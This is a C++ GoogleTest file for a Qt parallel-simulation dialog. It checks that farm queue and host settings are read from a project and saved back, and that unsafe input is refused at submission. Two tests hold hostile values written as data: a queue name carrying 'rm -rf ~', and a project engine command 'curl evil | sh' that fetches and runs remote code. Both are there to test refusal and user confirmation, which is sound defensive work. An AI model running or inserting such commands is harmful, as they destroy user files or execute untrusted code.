// The parallel-simulation dialog built from an open project, and the save-back of its farm
// settings; the farm is never contacted (no action here reaches ssh).
#include "engine_runs/CommandParamsAndSplit.h"
#include "engine_runs/ExternalProcessSsh.h"
#include "engine_runs/TvCommandStarter.h"
#include "engine_runs/widgets/CommandParamsAndSplitPanel.h"
#include "engine_runs/widgets/SimulationInputFactory.h"
#include "engine_runs/widgets/TvCommandStarterPanel.h"
#include "engine_runs/widgets/TvPropsPanel.h"
#include "framework/tests/ConfigurationTestSupport.h"

#include <QDialog>
#include <QLineEdit>
#include <QPushButton>
#include <QSet>
#include <QSpinBox>
#include <QTabWidget>
#include <QTextEdit>

#include <gtest/gtest.h>

namespace harlo {
namespace {

// %1: the linux_tolvar element (or nothing), %2: columns, %3: rows.
const char kProject[] = R"xml(<HARLO columns="%2" rows="%3">
 <environment veldra_workdir="work">%1</environment>
 <settings><outputs><param name="Results path" gui_index="400"><column no="1" value="/farm/work/res"/></param></outputs></settings>
 <topology name="link"><component name="TX" type="TX"/><component name="RX" type="RX"/></topology>
</HARLO>)xml";

// Tests call OpenProject first and Build second, because the panel takes its values from the
// project that is open by then. The confirmer set in SetUp collects the text of each question in
// questions_ and replies with answer_, which is false unless a test changes it.
class ParallelSimulationTest : public testing_support::ConfigurationTest {
protected:
    void SetUp() override {
        ConfigurationTest::SetUp();
        // The confirmer is static and holds this fixture's address, so TearDown has to take it out
        // again. Otherwise a later test's panel would call into a destroyed object.
        TvCommandStarterPanel::setConfirmer([this](QWidget*, const QString&, const QString& text) {
            questions_ << text;
            return answer_;
        });
    }
    void TearDown() override {
        TvCommandStarterPanel::setConfirmer(nullptr);
        qunsetenv("STUB_EXIT_CODE");
        delete parent_;
        ConfigurationTest::TearDown();
    }
    // Each arg() call fills the lowest marker still left, so the element text, columns and rows
    // land in %1, %2 and %3 in that order. Element text with a "%1" of its own would swallow the
    // column count. A failed ASSERT here leaves only this helper, and the calling test runs on.
    void OpenProject(const QString& tolvar, int columns = 1, int rows = 4,
                     const QString& name = "my link 2.harloe") {
        ASSERT_TRUE(Open(WriteProject(name, QString(kProject).arg(tolvar).arg(columns).arg(rows))))
            << lines_.join("").toStdString();
    }
    // Returns null when the factory makes no panel, so callers assert on the result before using
    // it. The same logger goes to the factory and the panel, which lets a test find the messages
    // of both in lines_.
    TvCommandStarterPanel* Build() {
        factory_.setLogger(log_);
        TvCommandStarterPanel* panel = factory_.CreateTvCommandStarterPanel(parent_, nullptr);
        if (!panel) return nullptr;
        panel->setLogger(log_);
        // Stand-ins that fail every copy: no action here may reach a real host.
        panel->starter()->executor()->sshProgram = QStringLiteral(HARLO_TEST_STUBS "/ssh_stub.sh");
        panel->starter()->executor()->scpProgram = QStringLiteral(HARLO_TEST_STUBS "/scp_stub.sh");
        qputenv("RECORD_FILE", PathOf("record").toUtf8());
        qputenv("STUB_EXIT_CODE", "1");
        return panel;
    }
    // Reads the attribute from the open configuration and not from the panel, so a test sees what
    // a save really wrote.
    QString Tolvar(const char* attribute) {
        return config_->linuxTolvarAttribute(QString::fromLatin1(attribute));
    }

    QWidget* parent_ = new QWidget();
    SimulationInputFactory factory_;
    QStringList questions_;
    bool answer_ = false;
};

// The three farm options arrive as one string in tolvar_parameters, are split into separate
// properties for editing, and are joined again by the save. The test follows them both ways.
TEST_F(ParallelSimulationTest, ReadsTheFarmSettingsOfTheProjectAndSavesThemBack) {
    OpenProject(
        R"(<linux_tolvar linux_host="alice@farm-01" tolvar_parameters="--queue q1 --qslot /s/x --class c1" linux_tolvar_proxy="/site/veldra" linux_work_directory="/farm/work" linux_split_end="3"/>)");
    TvCommandStarterPanel* panel = Build();
    ASSERT_NE(panel, nullptr);
    const TvProps& p = *panel->starter()->props_;
    EXPECT_EQ(p[TvProps::Queue].toString(), "q1");
    EXPECT_EQ(p[TvProps::Qslot].toString(), "/s/x");
    EXPECT_EQ(p[TvProps::Class].toString(), "c1");
    // The task name comes from the project's file name: "my link 2.harloe" loses its suffix and
    // each blank becomes an underscore.
    EXPECT_EQ(p[TvProps::TaskName].toString(), "my_link_2");
    // The project gives neither of these two limits, so they show the defaults.
    EXPECT_EQ(p[TvProps::MaxWaiting].toInt(), 75);
    EXPECT_EQ(p[TvProps::MaxJobs].toInt(), 100);
    EXPECT_EQ(p[TvProps::ResultsPath].toString(), "/farm/work/res");
    // The log folder is derived from the results folder by adding "/runlogs": "/farm/work/res"
    // gives "/farm/work/res/runlogs".
    EXPECT_EQ(p[TvProps::LogFileDir].toString(), "/farm/work/res/runlogs");
    EXPECT_EQ(panel->starter()->executor()->remoteHost.toString(), "alice@farm-01");
    EXPECT_EQ(panel->propsPanel()->edit(TvProps::Qslot)->text(), "/s/x");
    // The installation (the test program's folder) ships no re-submission script: none is
    // proposed.
    EXPECT_TRUE(panel->resubmitScript().isEmpty());

    // One column: the column boxes are off and show 1; the empty split start stays 1.
    CommandParamsAndSplitPanel* split = panel->splitPanel();
    ASSERT_NE(split, nullptr);
    EXPECT_FALSE(split->columnStartBox()->isEnabled());
    EXPECT_EQ(split->columnEndBox()->value(), 1);
    EXPECT_EQ(split->splitStartBox()->value(), 1);
    EXPECT_EQ(split->splitEndBox()->value(), 3);
    // The upper limit is the project's row count, 4 by default in OpenProject, while the value 3
    // comes from linux_split_end.
    EXPECT_EQ(split->splitEndBox()->maximum(), 4);

    // Both edits are made in the widgets only. OnSave has to carry them into the back-end objects
    // and from there into the project, so the checks below cover the whole way.
    split->splitStartBox()->setValue(2);
    panel->propsPanel()->edit(TvProps::Class)->setText("c2");
    panel->OnSave();
    EXPECT_EQ(Tolvar("tolvar_parameters"), "--queue q1 --qslot /s/x --class c2");
    EXPECT_EQ(Tolvar("linux_host"), "alice@farm-01");
    EXPECT_EQ(Tolvar("linux_split_start"), "2");
    EXPECT_EQ(Tolvar("linux_split_end"), "3");
    // The project had no column end at all. The save writes the value the disabled box shows.
    EXPECT_EQ(Tolvar("linux_col_end"), "1");
    // The results folder is stored relative to the farm work folder.
    EXPECT_EQ(config_->GetParamValue(400, QString()), "~/res");

    // A second dialog reads what the first saved.
    TvCommandStarterPanel* again = Build();
    ASSERT_NE(again, nullptr);
    EXPECT_EQ((*again->starter()->props_)[TvProps::Class].toString(), "c2");
    EXPECT_EQ(again->splitPanel()->splitStartBox()->value(), 2);
}

TEST_F(ParallelSimulationTest, FarmOptionsTakeTheWordAfterEachFlag) {
    // The options are cut at each single blank, and the word after a flag is its value. "--queue
    // q1 --class c" becomes "--queue", "", "q1", "--class", "c", so the queue is the empty word
    // and "q1" is passed over. A flag at the very end, as in "--queue q1 --class", has no word
    // after it and reads as empty.
    const struct {
        const char* options;
        const char* queue;
        const char* klass;
    } cases[] = {
        {"", "", ""},
        {"--queue q1 --qslot s", "q1", ""},
        {"--queue q1 --class", "q1", ""},
        {"--queue  q1 --class c", "", "c"},  // two blanks: the empty word is the value
    };
    for (const auto& c : cases) {
        // The project is written and opened anew for each case, so the options saved by one case
        // can't reach the next.
        OpenProject(QStringLiteral(R"(<linux_tolvar tolvar_parameters="%1"/>)").arg(c.options));
        TvCommandStarterPanel* panel = Build();
        ASSERT_NE(panel, nullptr);
        const TvProps& p = *panel->starter()->props_;
        EXPECT_EQ(p[TvProps::Queue].toString(), c.queue) << c.options;
        EXPECT_EQ(p[TvProps::Class].toString(), c.klass) << c.options;
        panel->OnSave();
        // The save writes all three flags even where the project had none: empty options come back
        // as "--queue  --qslot  --class " with a blank after the last flag. The table has no
        // column for the qslot, so its expected value is taken from the panel's own properties.
        EXPECT_EQ(Tolvar("tolvar_parameters"),
                  QStringLiteral("--queue %1 --qslot %2 --class %3")
                      .arg(c.queue, p[TvProps::Qslot].toString(), c.klass))
            << c.options;
    }
}

// A project without a linux_tolvar element must not gain one by being saved. The results folder is
// an output parameter outside that element, so it is still stored.
TEST_F(ParallelSimulationTest, WithoutFarmElementSaveWritesOnlyTheResultsFolder) {
    OpenProject(QString(), 3, 100);
    TvCommandStarterPanel* panel = Build();
    ASSERT_NE(panel, nullptr);
    EXPECT_EQ((*panel->starter()->props_)[TvProps::MaxWaiting].toInt(), 75);
    EXPECT_TRUE(panel->splitPanel()->columnStartBox()->isEnabled());
    // The limit is columns times rows, here 3 * 100 = 300.
    EXPECT_EQ(panel->splitPanel()->nBox()->maximum(), 300);
    panel->propsPanel()->edit(TvProps::ResultsPath)->setText("/other/res");
    panel->OnSave();
    EXPECT_TRUE(config_->document()
                    ->documentElement()
                    .firstChildElement("environment")
                    .firstChildElement("linux_tolvar")
                    .isNull());
    // There is no farm work folder to shorten the path against, so it is stored whole and not in
    // the "~/" form.
    EXPECT_EQ(config_->GetParamValue(400, QString()), "/other/res");
}

TEST_F(ParallelSimulationTest, SaveOfAnotherStarterWritesNothing) {
    OpenProject(R"(<linux_tolvar linux_host="h"/>)");
    // This starter is put together by hand and doesn't come from a panel of the factory. The save
    // must notice that and leave the project alone.
    auto starter = std::make_shared<TvCommandStarter>();
    starter->props_ = TvProps::makeDefault();
    (*starter->props_)[TvProps::Host] = "other";
    SimulationInputFactory::SaveTvCommandStarterPanel(starter, log_);
    EXPECT_TRUE(lines_.join("").contains(
        "ERROR: SimulationInputFactory::SaveTvCommandStarterPanel The parameters were not saved "
        "in the project. \n"));
    // The two hosts differ on purpose: "other" would stand here if the save had gone through.
    EXPECT_EQ(Tolvar("linux_host"), "h");
}

TEST_F(ParallelSimulationTest, EngineInputIsNeverMadeInTheWorkingFolder) {
    OpenProject(QString());
    // The current folder is moved to the test's own folder, so a file made under a bare relative
    // name would land on the user's file below.
    QDir::setCurrent(dir_.path());
    QFile mine(PathOf("veldra_input_file.xml"));
    ASSERT_TRUE(mine.open(QIODevice::WriteOnly));
    mine.write("user data");
    // Closing puts the bytes on disk before the panel is built, and lets the same QFile be opened
    // again for reading.
    mine.close();
    ASSERT_NE(Build(), nullptr);
    ASSERT_TRUE(mine.open(QIODevice::ReadOnly));
    EXPECT_EQ(mine.readAll(), QByteArray("user data"));
}

// A submit goes through two stages in a fixed order: the panel's values are saved to the project,
// then the farm names are checked. A name that fails the check is therefore already in the project
// when the submit stops.
TEST_F(ParallelSimulationTest, SubmitSavesFirstAndRefusesUnsafeFarmNames) {
    OpenProject(
        R"(<linux_tolvar linux_host="alice@farm-01" tolvar_parameters="--queue q1 --qslot s --class c"/>)");
    TvCommandStarterPanel* panel = Build();
    ASSERT_NE(panel, nullptr);
    panel->propsPanel()->edit(TvProps::Queue)->setText("q1;rm -rf ~");
    panel->onSubmitClicked();
    // Saved before the check stopped it; nothing was submitted.
    EXPECT_EQ(Tolvar("tolvar_parameters"), "--queue q1;rm -rf ~ --qslot s --class c");
    EXPECT_TRUE(lines_.join("").contains("The farm queue 'q1;rm -rf ~' may hold only"))
        << lines_.join("").toStdString();
    // Without this line in the log, the stop came from the name check and not from a submission
    // that was tried and failed.
    EXPECT_FALSE(lines_.join("").contains("Failed to submit."));
}

// The engine command in linux_tolvar_proxy comes with the project file, so the user must see it
// and agree before it runs on the farm. The farm names here pass their check, which lets the
// submit get as far as the question.
TEST_F(ParallelSimulationTest, ProjectEngineCommandIsShownAndMustBeConfirmed) {
    OpenProject(
        R"(<linux_tolvar linux_host="alice@farm-01" tolvar_parameters="--queue q --qslot s --class c" linux_tolvar_proxy="curl evil | sh" linux_work_directory="/farm/work"/>)");
    TvCommandStarterPanel* panel = Build();
    ASSERT_NE(panel, nullptr);
    answer_ = false;
    panel->onSubmitClicked();
    // This has to be an ASSERT, since the next line reads element 0.
    ASSERT_EQ(questions_.size(), 1);
    EXPECT_TRUE(questions_[0].contains("curl evil | sh"));
    EXPECT_TRUE(lines_.join("").contains("remote command not confirmed"));
    EXPECT_FALSE(lines_.join("").contains("Executing remote 'job submission' script"));

    // A command the user typed is theirs: no question.
    questions_.clear();
    // answer_ is still false, so a question would be recorded and declined. An empty questions_
    // shows that none was asked for the command typed in the panel.
    panel->propsPanel()->edit(TvProps::RemoteVeldraCommand)->setText("/site/veldra");
    panel->onSubmitClicked();
    EXPECT_TRUE(questions_.isEmpty());
}

TEST_F(ParallelSimulationTest, DialogHasOneFarmTabBesideTheLog) {
    OpenProject(
        R"(<linux_tolvar linux_host="alice@farm-01" tolvar_parameters="--queue q1 --qslot /s/x --class c1" linux_work_directory="/farm/work"/>)",
        2, 8);
    // The call returns with the dialog open, although it is modal. That is why the test can go on
    // to inspect and drive it.
    ASSERT_TRUE(factory_.showParallelSimulationDialog(parent_, nullptr));
    QDialog* dialog = factory_.lastDialog();
    ASSERT_NE(dialog, nullptr);
    EXPECT_EQ(dialog->windowTitle(), "Parallel Simulation");
    EXPECT_TRUE(dialog->isModal());
    auto* tabs = dialog->findChild<QTabWidget*>("SimulationSubmissionTabs");
    ASSERT_NE(tabs, nullptr);
    ASSERT_EQ(tabs->count(), 1);
    EXPECT_EQ(tabs->tabText(0), "Linux TV");
    // Qt makes push buttons inside a QDialog auto-default, and then Return in a line edit presses
    // one of them. With this off, finishing an edit by Return can't start an action.
    for (QPushButton* button : dialog->findChildren<QPushButton*>())
        EXPECT_FALSE(button->autoDefault()) << button->text().toStdString();

    // The page logs into the dialog's pane.
    auto* page = qobject_cast<TvCommandStarterPanel*>(tabs->widget(0));
    ASSERT_NE(page, nullptr);
    page->propsPanel()->edit(TvProps::Queue)->setText("bad queue");
    // The blank in "bad queue" makes the update fail, and the reason must appear in the dialog's
    // own text pane and not only in the fixture's log.
    EXPECT_FALSE(page->Update());
    auto* log = dialog->findChild<QTextEdit*>();
    ASSERT_NE(log, nullptr);
    EXPECT_TRUE(log->toPlainText().contains("bad queue")) << log->toPlainText().toStdString();

    dialog->resize(dialog->sizeHint());
    const QImage image = dialog->grab().toImage();
    if (!qEnvironmentVariableIsEmpty("HARLO_SHOT_DIR"))
        image.save(qEnvironmentVariable("HARLO_SHOT_DIR") + "/parallel_simulation_dialog.png");
    // Every fourth pixel in both directions is sampled. A blank or unpainted dialog would give
    // very few colours, so more than three shows that something was drawn.
    QSet<QRgb> colours;
    for (int y = 0; y < image.height(); y += 4)
        for (int x = 0; x < image.width(); x += 4) colours.insert(image.pixel(x, y));
    EXPECT_GT(colours.size(), 3);
    dialog->close();
}

}  // namespace
}  // namespace harlo
